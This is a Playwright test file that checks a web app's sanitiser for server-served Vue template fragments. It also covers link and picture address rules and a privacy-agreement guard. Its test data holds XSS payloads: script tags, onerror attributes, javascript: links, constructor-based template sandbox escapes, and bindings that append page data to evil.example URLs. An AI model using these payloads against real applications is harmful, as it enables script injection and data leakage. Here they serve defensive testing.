import type { Page } from '@playwright/test';
import { test, expect } from './fixtures';
import { recordOutsideOpens } from './outsideOpens';

/**
 * Service fragments on the fragment demo page: a fragment binds only the
 * names its screen exposes, and hostile markup or expressions run nothing.
 * The sanitiser is proved here, in a real browser.
 */

const NET_ERROR = '亲，您的网络有点不给力哟！';

/** Opens the demo page on a fragment served by the development service; records dialogs and outside requests. */
async function openFragment(app: { open(path?: string): Promise<void>; page: Page }, dev: { serveContent(path: string, text: string, type?: string): void }, html: string) {
  const path = `/app/test/fragment-${Math.random().toString(36).slice(2)}.html`;
  dev.serveContent(path, html, 'text/html; charset=utf-8');
  const dialogs: string[] = [];
  const outside: string[] = [];
  app.page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  app.page.on('request', (r) => {
    if (r.url().includes('evil.example')) outside.push(r.url());
  });
  await app.open(`fragment-demo.html?fragment=${encodeURIComponent(path)}`);
  await app.page.waitForFunction(() => (window as unknown as { __demoReady?: boolean }).__demoReady === true);
  return { dialogs, outside };
}

const pwned = (page: Page) => page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned);

/** What the fragment's markup holds that could run: scripts, event attributes, script addresses. */
const runnable = (page: Page) =>
  page.locator('.demo-fragment').evaluate((root) => {
    const found: string[] = [];
    for (const el of Array.from(root.querySelectorAll('*'))) {
      if (['script', 'iframe', 'object', 'embed'].includes(el.localName)) found.push(el.localName);
      for (const a of Array.from(el.attributes)) {
        if (a.name.toLowerCase().startsWith('on')) found.push(`${el.localName}[${a.name}]`);
        if (/^\s*javascript:/i.test(a.value)) found.push(`${el.localName}[${a.name}=${a.value}]`);
      }
    }
    return found;
  });

test.describe('service fragments', () => {
  test('bind the exposed names, re-render on change, run taps on the screen and read nothing else', async ({ app, dev, page }) => {
    await openFragment(
      app,
      dev,
      '<div class="frag"><p class="n">计数 {{ count }}</p><button type="button" class="plus" @click="tap()">加一</button><p class="t">{{ title }}</p><p class="s">[{{ secret }}][{{ CommonDataService }}]</p></div>',
    );
    await expect(page.locator('.frag .n')).toHaveText('计数 0');
    await expect(page.locator('.frag .t')).toHaveText('片段演示');
    await page.locator('.frag .plus').click();
    await expect(page.locator('.frag .n')).toHaveText('计数 1');
    await expect(page.locator('.demo-count')).toHaveText('1');
    await expect(page.locator('.frag .s')).toHaveText('[][]');
  });

  const HOSTILE = [
    { name: 'a script element', html: "<div><script>window.__pwned='script'</script><p class=\"x\">文本</p></div>", shows: '文本' },
    { name: 'event attributes', html: "<div><img src=\"none.png\" onerror=\"window.__pwned='onerror'\"><p class=\"x\" onclick=\"window.__pwned='onclick'\">点我</p></div>", shows: '点我' },
    { name: 'a script address', html: "<div><a class=\"x\" href=\"javascript:window.__pwned='href'\">链接</a></div>", shows: '链接' },
    { name: 'a bound script address', html: "<div><a class=\"x\" :href=\"'javascript:window.__pwned=1'\">链接</a></div>", shows: '链接' },
    { name: 'a name the screen does not expose', html: '<div><p class="x" @click="secretAction()">点我</p><p>[{{ secret }}]</p></div>', shows: '点我' },
    { name: 'a page-wide name', html: "<div><p class=\"x\" @click=\"window.alert('被攻击')\">点我</p></div>", shows: '点我' },
    { name: 'the constructor escape', html: "<div><p class=\"x\">{{ constructor.constructor('window.__pwned=1')() }}</p></div>", shows: NET_ERROR },
    { name: 'the constructor of an exposed function', html: "<div><p class=\"x\" @click=\"tap.constructor('window.__pwned=1')()\">点我</p></div>", shows: NET_ERROR },
    { name: 'a computed constructor', html: "<div><p class=\"x\">{{ ''['constr'+'uctor']['constr'+'uctor']('window.__pwned=1')() }}</p></div>", shows: NET_ERROR },
    { name: 'an entity-encoded constructor', html: "<div><p class=\"x\">{{ &#99;onstructor.constructor('window.__pwned=1')() }}</p></div>", shows: NET_ERROR },
    { name: 'the render function’s own names', html: "<div><p class=\"x\">{{ _Vue.h.constructor('window.__pwned=1')() }}</p></div>", shows: NET_ERROR },
    { name: 'the page event', html: '<div><p class="x" @click="$event.view.__pwned = 1">点我</p></div>', shows: NET_ERROR },
    { name: 'markup written by a binding', html: "<div><p class=\"x\" v-html=\"'<img src=none.png onerror=window.__pwned=1>'\">x</p></div>", shows: NET_ERROR },
    { name: 'a bound event attribute', html: "<div><p class=\"x\" :onclick.attr=\"'window.__pwned=1'\">点我</p></div>", shows: NET_ERROR },
    { name: 'frames and SVG scripts', html: "<div><svg><script>window.__pwned=1</script></svg><iframe srcdoc=\"<script>parent.__pwned=1</script>\"></iframe><p class=\"x\">文本</p></div>", shows: '文本' },
  ];

  for (const h of HOSTILE) {
    test(`run nothing of ${h.name}`, async ({ app, dev, page }) => {
      const { dialogs } = await openFragment(app, dev, h.html);
      const target = page.locator('.demo-fragment').getByText(h.shows);
      await expect(target.first()).toBeVisible();
      await page
        .locator('.demo-fragment .x')
        .first()
        .click({ timeout: 1000 })
        .catch(() => undefined);
      await page.waitForTimeout(100);
      expect(await pwned(page)).toBeUndefined();
      expect(dialogs).toEqual([]);
      expect(await runnable(page)).toEqual([]);
      await expect(page.locator('.demo-leaked')).toHaveText('');
    });
  }

  test('bound pictures and styles load nothing from another host; a bound link to one opens outside the app', async ({ app, dev, page }) => {
    const opened = await recordOutsideOpens(page);
    const { outside } = await openFragment(
      app,
      dev,
      "<div><img class=\"i\" :src=\"'https://evil.example/t?' + title\"><p class=\"s\" :style=\"{ backgroundImage: 'url(https://evil.example/s?' + title + ')', color: 'red' }\">样式</p><a class=\"a\" :href=\"'https://evil.example/a?' + title\">链接</a></div>",
    );
    await expect(page.locator('.demo-fragment .s')).toHaveText('样式');
    await page.waitForTimeout(200);
    expect(outside).toEqual([]);
    expect(await page.locator('.demo-fragment .i').getAttribute('src')).toBeNull();
    await expect(page.locator('.demo-fragment .s')).toHaveCSS('color', 'rgb(255, 0, 0)');
    const here = page.url();
    await page.locator('.demo-fragment .a').click();
    await expect.poll(opened).toEqual([`https://evil.example/a?${encodeURIComponent('片段演示')}`]);
    expect(page.url()).toBe(here);
    expect(outside).toEqual([]);
  });
});

test.describe('addresses in a fragment', () => {
  test('follow one rule, written or bound: the app’s link schemes to any host, pictures only from the service or the phone', async ({ app, dev, page }) => {
    const picture = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==';
    const { outside } = await openFragment(
      app,
      dev,
      `<div><a class="geo" href="geo:39.9,116.4">地图</a><a class="file" href="file:///sdcard/a.pdf">文件</a><a class="sms" :href="'sms:10086'">短信</a><a class="mail" :href="'mailto:help@example.org'">邮件</a><a class="ftp" :href="'ftp://files.example.org/a'">下载</a><a class="js" href="javascript:void(0)">脚本</a><a class="html" href="data:text/html,x">页面</a><img class="far" src="https://evil.example/w.png"><img class="inline" src="${picture}"><img class="content" :src="'content://media/external/images/1'"></div>`,
    );
    await expect(page.locator('.demo-fragment .geo')).toHaveText('地图');
    const kept = await page.locator('.demo-fragment').evaluate((root) =>
      Object.fromEntries(Array.from(root.querySelectorAll('a, img')).map((el) => [el.className, el.getAttribute('href') ?? el.getAttribute('src')])),
    );
    expect(kept).toEqual({
      geo: 'geo:39.9,116.4',
      file: 'file:///sdcard/a.pdf',
      sms: 'sms:10086',
      mail: 'mailto:help@example.org',
      ftp: 'ftp://files.example.org/a',
      js: null,
      html: null,
      far: null,
      inline: picture,
      content: 'content://media/external/images/1',
    });
    expect(outside).toEqual([]);
  });
});

test.describe('agreement guard', () => {
  test('stops the action until the privacy agreement is confirmed', async ({ app, dev, page }) => {
    dev.world.agreementConfirms.clear();
    await app.seedInstalled();
    await app.open('fragment-demo.html');
    await page.getByRole('button', { name: '登录' }).click();
    await expect(page.locator('.demo-status')).toHaveText('已登录');

    await page.getByRole('button', { name: '受保护的操作' }).click();
    await expect(page.getByText('请阅读 隐私协议，并点击同意。')).toBeVisible();
    await expect(page.locator('.demo-done')).toHaveText('');
    await page.getByRole('button', { name: '立即阅读' }).click();

    const modal = page.locator('.agreement-modal');
    await expect(modal.locator('.bar-title')).toHaveText('隐私协议');
    await expect(modal.locator('.agreement-content h1')).toHaveText('隐私协议');
    await expect(modal.locator('.agreement-footer-text')).toContainText('隐私协议 已于');
    await modal.getByRole('button', { name: '同意' }).click();
    await expect(modal).toBeHidden();

    await page.getByRole('button', { name: '受保护的操作' }).click();
    await expect(page.locator('.demo-done')).toHaveText('已执行');
    expect(dev.world.agreementConfirms.get('13800000000')?.has('ag-privacy-5')).toBe(true);
  });
});
